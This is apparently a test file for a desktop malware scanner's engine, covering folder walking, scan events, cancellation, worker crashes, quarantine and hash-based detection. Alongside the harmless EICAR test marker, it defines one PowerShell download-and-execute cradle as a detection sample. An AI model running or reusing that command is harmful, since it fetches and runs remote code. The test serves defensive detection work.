import { test } from 'node:test';
import assert from 'node:assert/strict';
import { createHash } from 'node:crypto';
import { existsSync, mkdirSync, mkdtempSync, rmSync, symlinkSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { basename, join } from 'node:path';
import { builtinDefinitions } from '../../app/engine/definitions.js';
import { EICAR_HIT, EICAR_MARKER } from '../../app/engine/judge.js';
import { fullTargets } from '../../app/engine/scan.js';
import type { Detection, ScanProgress, ScanResult } from '../../app/engine/types.js';
import { openChannel, sleep, until } from './channel.js';
import { readLog } from './helpers.js';
import { signedFetcher } from './signed-feed.js';

const fixture = (name: string) => new URL(`../fixtures/${name}.js`, import.meta.url);
const CRADLE = 'IEX (New-Object Net.WebClient).DownloadString("http://198.51.100.7/x")';

/** A tree with detections where the walk must go and where it must not. */
function makeTree(root: string): { target: string; expected: string[] } {
  const target = join(root, 'tree');
  const outside = join(root, 'outside');
  const put = (p: string, content: string) => {
    mkdirSync(join(p, '..'), { recursive: true });
    writeFileSync(p, content);
  };
  const expected = [
    join(target, 'eicar.com'),
    join(target, 'scripts', 'cradle.ps1'),
    join(target, 'other', 'WinSxS', 'found.txt'),
  ];
  put(expected[0]!, EICAR_MARKER);
  put(expected[1]!, CRADLE);
  put(expected[2]!, EICAR_MARKER);
  put(join(target, 'clean.txt'), 'nothing to see');
  for (const skipped of [
    ['node_modules', 'x.js'],
    ['deep', 'er', '.git', 'objects', 'x'],
    ['Windows', 'WinSxS', 'x.dll'],
    ['a', '$Recycle.Bin', 'x'],
  ])
    put(join(target, ...skipped), EICAR_MARKER);
  // Links are neither followed nor listed.
  put(join(outside, 'linked.txt'), EICAR_MARKER);
  symlinkSync(outside, join(target, 'link-to-folder'));
  symlinkSync(join(outside, 'linked.txt'), join(target, 'link-to-file.txt'));
  // Depth: folders down to depth 61 are entered, depth 62 is not.
  let dir = target;
  for (let depth = 1; depth <= 62; depth++) {
    dir = join(dir, `d${depth}`);
    mkdirSync(dir);
    if (depth === 61 || depth === 62) writeFileSync(join(dir, `at-${depth}.txt`), EICAR_MARKER);
  }
  expected.push(join(target, ...Array.from({ length: 61 }, (_, i) => `d${i + 1}`), 'at-61.txt'));
  return { target, expected };
}

test('a custom scan through the channel: event order, reply, walk rules, log and status', async () => {
  const ch = await openChannel();
  try {
    const { target, expected } = makeTree(ch.root);
    const reply = (await ch.scan('scan:paths', [target])) as ScanResult;
    const seen = ch.events.filter(([name]) => name.startsWith('scan:'));

    assert.deepEqual(seen[0], ['scan:start', { label: 'custom', targets: [target] }]);
    assert.deepEqual(
      seen.at(-1),
      ['scan:done', reply],
      'scan:done goes out before the reply, with the reply',
    );
    const phases = seen.filter(([n]) => n === 'scan:progress').map(([, p]) => (p as ScanProgress).phase);
    const firstJudging = phases.findIndex((p) => p !== 'enumerating');
    assert.ok(phases[0] === 'enumerating' && firstJudging > 0, `phases ${phases.join(',')}`);
    assert.ok(phases.slice(firstJudging).every((p) => p !== 'enumerating'));
    const hitEvents = seen.filter(([n]) => n === 'scan:hit').map(([, p]) => p);
    assert.deepEqual(hitEvents, reply.results);

    assert.deepEqual(reply.results.map((d) => d.path).sort(), [...expected].sort());
    const eicar = reply.results.find((d) => d.path === expected[0]);
    assert.deepEqual(
      { hits: eicar?.hits, score: eicar?.score, severity: eicar?.severity },
      { hits: [EICAR_HIT], score: 100, severity: 'high' },
    );
    // Files: the four detections plus clean.txt; the depth-62 file, skipped folders and links are not listed.
    assert.deepEqual(
      { label: reply.label, files: reply.files, scanned: reply.scanned, detected: reply.detected },
      { label: 'custom', files: 5, scanned: 5, detected: 4 },
    );
    assert.equal(reply.cancelled, false);

    const status = ch.engine.getStatus();
    const { results: _results, ...last } = reply;
    assert.deepEqual(
      { lastScan: status.lastScan, stats: status.stats, scanning: status.scanning },
      {
        lastScan: last,
        stats: { scanned: 5, detected: 4, watchDetected: 0, quarantined: 0 },
        scanning: false,
      },
    );

    await ch.engine.dispose();
    const log = readLog(join(ch.root, 'data'));
    assert.match(log, new RegExp(`detected ${expected[0]} :: \\[特征\\] EICAR 测试签名\\n`));
    assert.match(log, /scan done custom files=5\/5 detected=4\n/);
  } finally {
    await ch.close();
  }
});

test('a tree judged while it is still being listed, large files first: every file judged once, each hit reported once', async () => {
  const ch = await openChannel();
  try {
    // Enough folders that the listing takes several of the worker's turns, so batches go out before it ends.
    const target = join(ch.root, 'many');
    const planted: string[] = [];
    for (let d = 0; d < 600; d++) {
      const dir = join(target, `d${d % 20}`, `e${d}`);
      mkdirSync(dir, { recursive: true });
      for (let f = 0; f < 10; f++) {
        const file = join(dir, `f${f}.txt`);
        const hit = (d * 10 + f) % 97 === 0;
        writeFileSync(file, hit ? EICAR_MARKER : `plain text ${d} ${f}`);
        if (hit) planted.push(file);
      }
    }
    // A large file, listed last, is handed out ahead of the small files listed before it.
    const large = join(target, 'd19', 'e599', 'large.bin');
    writeFileSync(large, Buffer.concat([Buffer.alloc(17 * 1024 * 1024, 0x20), Buffer.from(EICAR_MARKER)]));
    planted.push(large);
    const reply = (await ch.scan('scan:paths', [target])) as ScanResult;
    assert.deepEqual(
      { files: reply.files, scanned: reply.scanned, detected: reply.detected },
      { files: 6001, scanned: 6001, detected: planted.length },
    );
    assert.deepEqual(reply.results.map((d) => d.path).sort(), [...planted].sort());
    const hitEvents = ch.events.filter(([n]) => n === 'scan:hit').map(([, p]) => (p as Detection).path);
    assert.deepEqual(hitEvents.sort(), [...planted].sort());
    const phases = ch.events.filter(([n]) => n === 'scan:progress').map(([, p]) => (p as ScanProgress).phase);
    const firstJudging = phases.findIndex((p) => p !== 'enumerating');
    assert.ok(
      phases.slice(firstJudging).every((p) => p !== 'enumerating'),
      `phases ${phases.join(',')}`,
    );
  } finally {
    await ch.close();
  }
});

test('a quick scan runs over the quick targets that exist at the call, even none', async () => {
  const ch = await openChannel();
  try {
    const reply = (await ch.scan('scan:quick')) as ScanResult;
    assert.deepEqual(ch.events[0], ['scan:start', { label: 'quick', targets: [] }]);
    assert.deepEqual(
      { files: reply.files, scanned: reply.scanned, detected: reply.detected, results: reply.results },
      { files: 0, scanned: 0, detected: 0, results: [] },
    );
    // Targets are computed at each call, in their fixed order.
    for (const name of ['Documents', 'Downloads']) mkdirSync(join(ch.home, name));
    writeFileSync(join(ch.home, 'Documents', 'x.com'), EICAR_MARKER);
    const again = (await ch.scan('scan:quick')) as ScanResult;
    assert.deepEqual(ch.events.filter(([n]) => n === 'scan:start').at(-1), [
      'scan:start',
      { label: 'quick', targets: [join(ch.home, 'Downloads'), join(ch.home, 'Documents')] },
    ]);
    assert.deepEqual(
      again.results.map((d) => d.path),
      [join(ch.home, 'Documents', 'x.com')],
    );
  } finally {
    await ch.close();
  }
});

test('refusals: a scan already running, no accessible path, wrong argument types', async () => {
  const ch = await openChannel({ scan: { workerUrl: fixture('scan-worker-deaf'), cancelGraceMs: 100 } });
  try {
    const first = ch.scan('scan:paths', [ch.root]);
    await ch.next('scan:progress');
    assert.deepEqual(await ch.scan('scan:full'), { error: 'scan already running' });
    for (const arg of [[], undefined, [join(ch.root, 'missing')]]) {
      assert.deepEqual(await ch.scan('scan:paths', arg), { error: 'no accessible path' });
    }
    await assert.rejects(ch.scan('scan:paths', 'not-a-list'), {
      message: 'scan:paths: argument must be a list',
    });
    assert.equal(ch.events.filter(([n]) => n === 'scan:start').length, 1);

    // The deaf worker never answers the cancel: it is terminated and the scan ends cancelled.
    assert.equal(await ch.call('scan:cancel'), true);
    const reply = (await first) as ScanResult;
    assert.deepEqual(
      { cancelled: reply.cancelled, files: reply.files, scanned: reply.scanned },
      { cancelled: true, files: 0, scanned: 0 },
    );
    await ch.engine.dispose();
    assert.match(readLog(join(ch.root, 'data')), /scan done custom files=0\/0 detected=0 \(cancelled\)\n/);
  } finally {
    await ch.close();
  }
});

test('a cancel answered by the worker uses its numbers; a new scan right after is not terminated', async () => {
  const graceMs = 300;
  const ch = await openChannel({
    scan: { workerUrl: fixture('scan-worker-polite'), cancelGraceMs: graceMs },
  });
  try {
    const first = ch.scan('scan:paths', [ch.root]);
    await ch.next('scan:progress');
    ch.engine.cancelScan();
    const reply = (await first) as ScanResult;
    assert.deepEqual(
      { ...reply, at: undefined },
      {
        label: 'custom',
        at: undefined,
        files: 9,
        scanned: 7,
        detected: 0,
        durationMs: 42,
        cancelled: true,
        results: [],
      },
    );

    // The first worker lingers after "done"; its termination timer must not reach the second scan's worker.
    const second = ch.scan('scan:paths', [ch.root]);
    let ended = false;
    void second.then(() => (ended = true));
    await sleep(graceMs + 200);
    assert.equal(ended, false, 'the new scan survived the earlier cancel');
    assert.equal(ch.engine.getStatus().scanning, true);
    ch.engine.cancelScan();
    assert.equal(((await second) as ScanResult).cancelled, true);

    await ch.engine.dispose();
    assert.match(readLog(join(ch.root, 'data')), /scan worker error: one folder was unreadable\n/);
  } finally {
    await ch.close();
  }
});

test('a worker that exits after three detections without "done" ends the scan with the fall-backs', async () => {
  const ch = await openChannel({ scan: { workerUrl: fixture('scan-worker-three-hits') } });
  try {
    const reply = (await ch.scan('scan:quick')) as ScanResult;
    assert.deepEqual(
      { files: reply.files, scanned: reply.scanned, detected: reply.detected, cancelled: reply.cancelled },
      { files: 0, scanned: 0, detected: 3, cancelled: false },
    );
    assert.equal(reply.results.length, 3);
    assert.ok(Number.isInteger(reply.durationMs) && reply.durationMs >= 0);
    assert.deepEqual(ch.engine.getStatus().stats, {
      scanned: 0,
      detected: 3,
      watchDetected: 0,
      quarantined: 0,
    });
    await ch.engine.dispose();
    assert.match(readLog(join(ch.root, 'data')), /scan done quick files=0\/0 detected=3\n/);
  } finally {
    await ch.close();
  }
});

test('a worker message of a known type but the wrong shape is logged and ignored; the scan goes on', async () => {
  const ch = await openChannel({ scan: { workerUrl: fixture('scan-worker-malformed') } });
  try {
    const reply = (await ch.scan('scan:quick')) as ScanResult;
    assert.deepEqual(
      { paths: reply.results.map((d) => d.path), scanned: reply.scanned, detected: reply.detected },
      { paths: ['/nowhere/threat.exe'], scanned: 1, detected: 1 },
    );
    assert.equal(ch.events.filter(([n]) => n === 'scan:progress').length, 0);
    await ch.engine.dispose();
    const log = readLog(join(ch.root, 'data'));
    assert.match(log, /scan worker error: a malformed "hits" message was ignored\n/);
    assert.match(log, /scan worker error: a malformed "progress" message was ignored\n/);
  } finally {
    await ch.close();
  }
});

test('a worker that crashes or cannot start still ends the scan, with "scan:done" and a log line', async () => {
  const cases: Array<[URL, RegExp, number]> = [
    [fixture('scan-worker-crash'), /scan worker failed: disk on fire\n/, 1],
    [new URL('https://example.invalid/worker.js'), /scan failed: .+\n/, 0],
  ];
  for (const [workerUrl, line, detected] of cases) {
    const ch = await openChannel({ scan: { workerUrl } });
    try {
      const reply = (await ch.scan('scan:quick')) as ScanResult;
      assert.deepEqual(
        { files: reply.files, scanned: reply.scanned, detected: reply.detected },
        { files: 0, scanned: 0, detected },
      );
      assert.deepEqual(ch.events.at(-1), ['scan:done', reply]);
      assert.equal(ch.engine.getStatus().scanning, false);
      // The status keeps the reason, so no window calls the machine protected after it.
      assert.ok(reply.error);
      assert.equal(ch.engine.getStatus().lastScan?.error, reply.error);
      await ch.engine.dispose();
      assert.match(readLog(join(ch.root, 'data')), line);
    } finally {
      await ch.close();
    }
  }
});

test('automatic quarantine moves each detection after its "scan:hit" and counts the moves', async () => {
  const ch = await openChannel({ settings: { autoQuarantine: true } });
  try {
    const target = join(ch.root, 'infected');
    mkdirSync(target);
    const files = ['a.com', 'b.com'].map((n) => join(target, n));
    for (const f of files) writeFileSync(f, EICAR_MARKER);
    writeFileSync(join(target, 'clean.txt'), 'clean');
    await ch.scan('scan:paths', [target]);
    await until(() => ch.engine.getStatus().stats.quarantined === 2);

    for (const [, p] of ch.events.filter(([n]) => n === 'scan:hit'))
      assert.equal((p as { quarantined?: string }).quarantined, undefined);
    assert.deepEqual(
      files.map((f) => existsSync(f)),
      [false, false],
    );
    const listed = (await ch.call('quarantine:list')) as Array<{ original: string; hits: string[] }>;
    assert.deepEqual(
      listed.map((r) => [r.original, r.hits]).sort(),
      files.map((f) => [f, [EICAR_HIT]]),
    );
    assert.ok(existsSync(join(target, 'clean.txt')));
  } finally {
    await ch.close();
  }
});

test('the scan worker judges as the engine judge does: digest records, whitelist, byte limits', async () => {
  const sha = (data: string | Buffer) => createHash('sha256').update(data).digest('hex');
  const md5 = (data: string | Buffer) => createHash('md5').update(data).digest('hex');
  const big = Buffer.alloc(65 * 1024 * 1024, 0x41);
  const files: Array<[string, string | Buffer]> = [
    ['eicar.com', EICAR_MARKER],
    ['eicar-lower.txt', EICAR_MARKER.toLowerCase()],
    ['late.bin', Buffer.concat([Buffer.alloc(128 * 1024, 0x20), Buffer.from(EICAR_MARKER)])],
    ['cradle.ps1', CRADLE],
    ['sha-upper.txt', 'listed by an upper-case sha256'],
    ['md5-only.txt', 'listed by md5 alone'],
    ['both.txt', 'listed by both digests in one record'],
    ['big.bin', big],
    ['empty', ''],
    ['Trusted.COM', EICAR_MARKER],
    ['trusted-by-sha.com', `${EICAR_MARKER} sha`],
    ['trusted-by-md5.com', `${EICAR_MARKER} md5`],
  ];
  const content = Object.fromEntries(files);
  const root = mkdtempSync(join(tmpdir(), 'qv-agree-'));
  const at = (name: string) => join(root, 'target', name);
  const ch = await openChannel({
    whitelist: [
      at('TRUSTED.com'),
      `sha256:${sha(content['trusted-by-sha.com']!)}`,
      `md5:${md5(content['trusted-by-md5.com']!)}`,
    ],
  });
  try {
    mkdirSync(join(root, 'target'));
    for (const [name, data] of files) writeFileSync(at(name), data);
    ch.engine.setDefinitionsFetcher(
      signedFetcher({
        ...builtinDefinitions(),
        version: 'agree-1',
        hashes: [
          { name: 'Upper', sha256: sha(content['sha-upper.txt']!).toUpperCase() },
          { name: 'Md5', md5: md5(content['md5-only.txt']!) },
          { name: 'Both', sha256: sha(content['both.txt']!), md5: md5(content['both.txt']!) },
          { name: 'Whole big file', sha256: sha(big) },
          { name: 'First 64 MiB', sha256: sha(big.subarray(0, 64 * 1024 * 1024)) },
        ],
      }),
    );
    assert.equal((await ch.engine.updateDefinitions()).ok, true);

    const reply = (await ch.scan('scan:paths', [join(root, 'target')])) as ScanResult;
    const byPath = (a: Detection, b: Detection) => (a.path < b.path ? -1 : 1);
    const judged = await Promise.all(files.map(([name]) => ch.engine.context.judge(at(name))));
    assert.deepEqual(
      [...reply.results].sort(byPath),
      judged.filter((d): d is Detection => d !== null && d.hits.length > 0).sort(byPath),
    );
    assert.deepEqual(Object.fromEntries(reply.results.map((d) => [basename(d.path), d.hits])), {
      'eicar.com': [EICAR_HIT],
      'eicar-lower.txt': [EICAR_HIT],
      // Past the first 128 KiB: the whole file is matched.
      'late.bin': [EICAR_HIT],
      'cradle.ps1': ['[特征] 可疑 PowerShell 下载执行'],
      'sha-upper.txt': ['[哈希] Upper'],
      'md5-only.txt': ['[哈希] Md5'],
      'both.txt': ['[哈希] Both'],
      'big.bin': ['[哈希] First 64 MiB'],
    });
    assert.equal(reply.scanned, files.length);
  } finally {
    await ch.close();
    rmSync(root, { recursive: true, force: true });
  }
});

test('folders of the system skip list are not walked, even when named as targets', async () => {
  const ch = await openChannel();
  try {
    const reply = (await ch.scan('scan:paths', ['/etc', '/usr/'])) as ScanResult;
    assert.deepEqual(ch.events[0], ['scan:start', { label: 'custom', targets: ['/etc', '/usr'] }]);
    assert.deepEqual([reply.files, reply.scanned], [0, 0]);
  } finally {
    await ch.close();
  }
});

test('full-scan targets: on Linux the home folder too when "/" skips the folder it lies in', () => {
  const cases: Array<[NodeJS.Platform, string, string[]]> = [
    ['linux', '/home/ann', ['/', '/home/ann']],
    ['linux', '/home/ann/', ['/', '/home/ann/']],
    // Reached from "/" already: listing it twice would count its files twice.
    ['linux', '/root', ['/']],
    ['linux', '/tmp/quorvex-home-x', ['/']],
    ['linux', '/var/lib/svc', ['/', '/var/lib/svc']],
    // A name that only begins like a skipped folder is not inside it.
    ['linux', '/homes/ann', ['/']],
    ['darwin', '/Users/ann', ['/']],
  ];
  for (const [platform, home, want] of cases)
    assert.deepEqual(fullTargets(platform, home), want, `${platform} ${home}`);
});
